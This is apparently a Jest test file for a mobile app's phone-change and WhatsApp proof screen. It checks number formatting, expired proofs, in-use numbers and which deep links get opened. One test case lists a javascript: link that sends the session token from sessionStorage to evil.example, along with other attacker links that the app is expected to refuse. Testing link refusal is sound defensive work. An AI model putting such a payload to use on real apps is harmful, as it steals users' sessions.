import { fireEvent, screen, waitFor } from '@testing-library/react-native';
import { type FixtureServer, startFixtureServer } from '@/auth/testing/fixtureServer';
import { setBuildConfig } from '@/platform/testing/buildConfig';
import { openedLinks, refusedLinks } from '@/platform/testing/links';
import { tx } from '@/ui/testing/keys';
import { mockRouterModule } from '@/ui/testing/routerMock';
import { installWireFetch, renderSignedIn } from '../testing/harness';
import { PhoneWhatsappScreen } from './PhoneWhatsappScreen';

jest.mock('expo-router', () => ({ ...mockRouterModule(), useIsFocused: () => true }));
installWireFetch();
let server: FixtureServer;
beforeEach(async () => {
  server = await startFixtureServer();
  setBuildConfig({ apiBase: server.url });
});
afterEach(() => server.close());

const seen = (path: string) => server.seen.filter((r) => r.path === path);

test('a typed number goes in E.164 form; the verified link is confirmed; the status request carries no token', async () => {
  server.script('GET', '/api/auth/wa-link/status', { status: 200, body: { state: 'verified' } });
  server.script('POST', '/api/account/phone-change/confirm', { status: 200, body: { ok: true } });
  await renderSignedIn(server, 'parent@demo.zenlora.ma', <PhoneWhatsappScreen />);
  await fireEvent.changeText(await screen.findByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '06 12 34 56 78');
  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
  expect(await screen.findByText(tx('dashboardUi.myProfile.phoneVerifiedToast'))).toBeTruthy();
  expect(seen('/api/account/phone-change/request')[0].body).toMatchObject({ phone: '+212612345678', requireProof: true });
  expect(seen('/api/auth/wa-link/status')[0].authorization).toBeNull();
  expect(seen('/api/account/phone-change/confirm')).toHaveLength(1);
});

test('an expired link drops the proof with the expired text', async () => {
  server.script('GET', '/api/auth/wa-link/status', { status: 200, body: { state: 'expired' } });
  await renderSignedIn(server, 'parent@demo.zenlora.ma', <PhoneWhatsappScreen />);
  await fireEvent.changeText(await screen.findByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '+212699999999');
  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
  expect(await screen.findByText(tx('dashboardUi.myProfile.phoneProofExpired'))).toBeTruthy();
  expect(seen('/api/account/phone-change/confirm')).toHaveLength(0);
});

test('a number in use is told by its status; a parent sees five kinds and the digest note', async () => {
  await renderSignedIn(server, 'parent@demo.zenlora.ma', <PhoneWhatsappScreen />);
  expect(await screen.findByText(tx('dashboardUi.myProfile.waDigestNote'))).toBeTruthy();
  expect(screen.getAllByRole('switch')).toHaveLength(5);
  await fireEvent.changeText(screen.getByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '+212600000003');
  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
  await waitFor(() => expect(screen.getByText(tx('dashboardUi.myProfile.phoneInUse'))).toBeTruthy());
});

test.each([
  ['javascript:fetch("//evil.example/?"+sessionStorage.getItem("zenlora.session"))', false],
  ['https://evil.example/wa', false],
  ['intent://send#Intent;scheme=whatsapp;end', false],
  ['https://wa.me/212522000000?text=ZL-0001', true],
])('the proof link %s is opened: %s; the manual line shows either way', async (deepLink, opens) => {
  // the proof stays under way while the test taps its button
  server.script('GET', '/api/auth/wa-link/status', ...Array.from({ length: 5 }, () => ({ status: 200, body: { state: 'pending' } })));
  server.script('POST', '/api/account/phone-change/request', {
    status: 200,
    body: { status: 'proof_required', linkId: 'l1', claimSecret: 's1', deepLink, businessPhoneE164: '+212522000000', token: 'ZL-0001' },
  });
  await renderSignedIn(server, 'parent@demo.zenlora.ma', <PhoneWhatsappScreen />);
  await fireEvent.changeText(await screen.findByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '0612345678');
  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
  expect(await screen.findByText('+212522000000 · ZL-0001')).toBeTruthy();
  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.phoneProofOpen')));
  expect(openedLinks).toEqual(opens ? [deepLink, deepLink] : []);
  expect(refusedLinks).toEqual(opens ? [] : [deepLink, deepLink]);
});
